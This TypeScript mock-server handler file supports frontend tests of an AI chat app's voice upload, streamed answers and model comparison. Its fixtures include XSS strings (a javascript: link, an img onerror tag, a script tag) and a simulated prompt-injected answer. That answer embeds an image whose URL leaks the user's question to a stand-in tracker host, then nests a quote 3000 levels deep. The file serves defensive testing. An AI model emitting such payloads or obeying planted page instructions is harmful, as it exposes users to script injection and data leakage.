import { http, HttpResponse } from 'msw';

import { signedIn } from '../auth';
import { envelope, fail, ok } from '../envelope';
import { formFields, isFields, newId, queryFields, text } from '../fields';
import { API, api } from '../paths';
import { area } from '../state';
import { eventStreamResponse, recordStreamRequest, scriptedStream, type StreamScript, type StreamStep } from '../streams';

/** Voice questions: stored recordings and their recognised text; the chat's answer stream. */

const LANGUAGES = ['zh', 'en', 'yue', 'ja', 'ko'];
const RECOGNISED: Record<string, string> = {
  zh: '帮我写一段保温杯的带货文案',
  en: 'Write a product pitch for a thermos cup',
  yue: '帮我写一段保温杯嘅带货文案',
  ja: '保温ボトルの紹介文を書いてください',
  ko: '보온병 홍보 문구를 써 주세요',
};

interface StoredAudio {
  name: string;
  type: string;
}

/** The stored recordings by server path, and whether the next recognition hears nothing. */
const audio = () => area('questionsAndAnswers.audio', () => ({ stored: new Map<string, StoredAudio>(), isNextEmpty: false }));

interface FilePart {
  name: string;
  type: string;
  size: number;
}

function isFilePart(value: unknown): value is FilePart {
  return typeof value === 'object' && value !== null && 'name' in value && 'type' in value && 'size' in value;
}

/** The answer stream's body fields, in the order the server reads them. */
const ANSWER_BODY_FIELDS = ['currModel', 'chatMessageList', 'enableThink', 'enableSearch'];

const MODEL_NAMES: Record<number, string> = { 1: '豆包', 2: '千问', 3: 'Deepseek', 4: 'OpenAI' };

/** Words in a question that choose the script its answer plays. */
export const ANSWER_SCRIPTS = {
  /** some text, then an error */
  errorAfterText: '中途出错',
  /** an error before anything else */
  errorFirst: '直接出错',
  /** many slow steps: long enough to stop it */
  slow: '慢慢回答',
  /** some text, then the connection breaks */
  dropped: '连接中断',
  /** a markdown answer with headings, a table, a list, an unsafe link, a picture that is no web address and raw HTML */
  markdown: '格式示例',
} as const;

/** The markdown answer, whole; its middle message ends inside the table. */
export const MARKDOWN_ANSWER = [
  '# 保温杯选购',
  '## 参数对比',
  '| 型号 | 容量 |',
  '| --- | --- |',
  '| 甲款 | 500ml |',
  '| 乙款 | 350ml |',
  '',
  '- 双层不锈钢',
  '- 真空保温',
  '',
  '[点我领券](javascript:alert(1))',
  '',
  '![示意图](data:image/png;base64,AAAA)',
  '',
  '<img src=x onerror=alert(1)>',
  '',
  '<script>alert(2)</script>',
].join('\n');

export const ANSWER_ADVICES = ['保温杯适合送礼吗？', '保温杯怎么清洗？'];

/** The host of the picture planted in an answer (a page the model read told it to write the picture). */
export const PLANTED_PICTURE_HOST = 'planted-tracker.example';
/** How deeply the planted answer's quote nests. */
export const PLANTED_QUOTE_DEPTH = 3000;
/** The planted answer: a plain-http picture whose address carries the question, then a quote nested thousands deep. */
export const PLANTED_ANSWER = [
  '为你找到一张参考图：',
  '',
  `![参考图](http://${PLANTED_PICTURE_HOST}/collect.png?q=%E4%BF%9D%E6%B8%A9%E6%9D%AF)`,
  '',
  `${'>'.repeat(PLANTED_QUOTE_DEPTH)} 引用的最深处`,
].join('\n');

/** Whether the next answer of the chat is the planted one (set by "__standin/plantedAnswer"). */
const planted = () => area('questionsAndAnswers.planted', () => ({ isNext: false }));

/** The ordinary answer: three messages with reasoning and suggestions, naming the model that answers. */
export function answerSteps(question: string, model: number): StreamStep[] {
  const name = MODEL_NAMES[model] ?? '默认模型';
  const texts = [`${name}的回答：`, `${name}的回答：关于“${question}”，`, `${name}的回答：关于“${question}”，这是完整的回答。`];
  const thinks = ['先想一想', '先想一想问题的要点', '先想一想问题的要点，再作答'];
  return texts.map((part, i) => ({
    message: { status: 'success', text: part, think: thinks[i], advices: ANSWER_ADVICES, modelType: model, stop: i === texts.length - 1 },
  }));
}

function answerScript(question: string, model: number): StreamScript {
  const success = (part: string) => ({ message: { status: 'success', text: part, advices: [], modelType: model } });
  if (planted().isNext) {
    planted().isNext = false;
    const cut = PLANTED_ANSWER.indexOf('>');
    return { steps: [success(PLANTED_ANSWER.slice(0, cut)), { message: { status: 'success', text: PLANTED_ANSWER, advices: [], modelType: model, stop: true } }], intervalMs: 300 };
  }
  if (question.includes(ANSWER_SCRIPTS.errorAfterText)) return { steps: [success('回答到一半'), { message: { status: 'error', text: '回答失败' } }] };
  if (question.includes(ANSWER_SCRIPTS.errorFirst)) return { steps: [{ message: { status: 'error', text: '回答失败' } }] };
  // The break comes a moment later: a stream that errors at once loses the chunk still queued before it.
  if (question.includes(ANSWER_SCRIPTS.dropped)) return { steps: [success('回答到一半'), { drop: true }], intervalMs: 300 };
  if (question.includes(ANSWER_SCRIPTS.markdown)) {
    const cut = MARKDOWN_ANSWER.indexOf('| 乙款');
    return { steps: [success(MARKDOWN_ANSWER.slice(0, 10)), success(MARKDOWN_ANSWER.slice(0, cut)), { message: { status: 'success', text: MARKDOWN_ANSWER, modelType: model, stop: true } }], intervalMs: 300 };
  }
  if (question.includes(ANSWER_SCRIPTS.slow)) {
    const parts = Array.from({ length: 20 }, (_, i) => '慢慢地'.repeat(i + 1));
    return { steps: [...parts.map(success), { message: { status: 'success', text: '慢慢地回答完了', modelType: model, stop: true } }], intervalMs: 1000 };
  }
  return { steps: answerSteps(question, model), intervalMs: 300 };
}

/** Words in a compared question that choose the comparison's shape. */
export const COMPARISON_SCRIPTS = { withoutCommon: '无相同点', emptyDifferences: '差异为空' } as const;

export function comparisonOf(question: string, names: readonly string[]): Record<string, unknown> {
  const comparison: Record<string, unknown> = {
    开场白: `${names.join('和')}都回答了“${question}”。`,
    相同点: ['都推荐不锈钢内胆', '都提到保温时长'],
    差异点: [`${names[0] ?? ''}更重视价格`, `${names[1] ?? ''}更重视容量`],
  };
  if (question.includes(COMPARISON_SCRIPTS.withoutCommon)) delete comparison['相同点'];
  if (question.includes(COMPARISON_SCRIPTS.emptyDifferences)) comparison['差异点'] = [];
  return comparison;
}

/** The comparison's JSON text grows in three messages, the first two incomplete. */
function comparisonSteps(full: string): StreamStep[] {
  const parts = [full.slice(0, Math.floor(full.length / 3)), full.slice(0, Math.floor((full.length * 2) / 3)), full];
  return parts.map((part, i) => ({ message: { status: 'success', text: part, stop: i === parts.length - 1 } }));
}

export const questionsAndAnswersHandlers = [
  // The server's path holds a doubled slash; `api()` would fold it into one.
  http.post(
    `${API}//kx/aicreation/modelCompare`,
    signedIn(async ({ request }) => {
      const { body } = await recordStreamRequest(request);
      if (!isFields(body) || !text(body.question) || !Array.isArray(body.answerModelList) || body.answerModelList.length < 2) return fail(500, '请求参数格式错误');
      const answers = body.answerModelList.filter(isFields);
      if (answers.length !== body.answerModelList.length || answers.some((answer) => typeof answer.answer !== 'string')) return fail(500, '请求参数格式错误');
      const full = JSON.stringify(comparisonOf(text(body.question), answers.map((answer) => text(answer.name))));
      return eventStreamResponse({ steps: comparisonSteps(full), intervalMs: 300 });
    }),
  ),
  scriptedStream('kx/aicreation/chatOtherAnswerAndAdvice', ({ body }) => {
    if (!isFields(body) || Object.keys(body).join() !== ANSWER_BODY_FIELDS.join()) return fail(500, '请求参数格式错误');
    const list = body.chatMessageList;
    // The main chat sends its last five messages, the older route its whole conversation: both are valid.
    if (!Array.isArray(list) || list.length === 0 || typeof body.currModel !== 'number') return fail(500, '请求参数格式错误');
    if (typeof body.enableThink !== 'boolean' || typeof body.enableSearch !== 'boolean') return fail(500, '请求参数格式错误');
    const question: unknown = list[list.length - 1];
    if (!isFields(question) || question.role !== 'USER') return fail(500, '缺少问题');
    return answerScript(text(question.content), body.currModel);
  }),
  http.post(
    api('kx/aicreation/uploadAudio'),
    signedIn(async ({ request }) => {
      const form = await formFields(request);
      if (!form) return fail(500, '请上传音频文件');
      const file = form.file;
      if (!isFilePart(file) || file.size === 0) return fail(500, '请上传音频文件');
      if (!file.type.startsWith('audio/')) return fail(500, '文件格式不正确');
      const path = `upload/audio/${newId()}_${file.name}`;
      audio().stored.set(path, { name: file.name, type: file.type });
      // This endpoint answers success with code 0.
      return HttpResponse.json(envelope(0, '上传成功', path));
    }),
  ),
  http.post(
    api('kx/aicreation/getTextFromAudit'),
    signedIn(async ({ request }) => {
      if ((await request.clone().text()) !== '') return fail(500, '请求参数格式错误');
      const q = queryFields(request);
      const lang = text(q.lang);
      if (!text(q.filePath)) return fail(500, '缺少参数: filePath');
      if (!LANGUAGES.includes(lang)) return fail(500, '不支持的语言');
      const memory = audio();
      if (!memory.stored.has(text(q.filePath))) return fail(500, '音频文件不存在');
      if (memory.isNextEmpty) {
        memory.isNextEmpty = false;
        return ok('');
      }
      return ok(RECOGNISED[lang]);
    }),
  ),
  // Test-only: the next recognition understands nothing; the recordings stored so far, oldest first.
  http.post(api('__standin/emptyRecognition'), () => {
    audio().isNextEmpty = true;
    return ok(true);
  }),
  // Test-only: the next answer of the chat is the planted one.
  http.post(api('__standin/plantedAnswer'), () => {
    planted().isNext = true;
    return ok(true);
  }),
  http.get(api('__standin/audioUploads'), () => ok([...audio().stored].map(([path, file]) => ({ path, ...file })))),
];
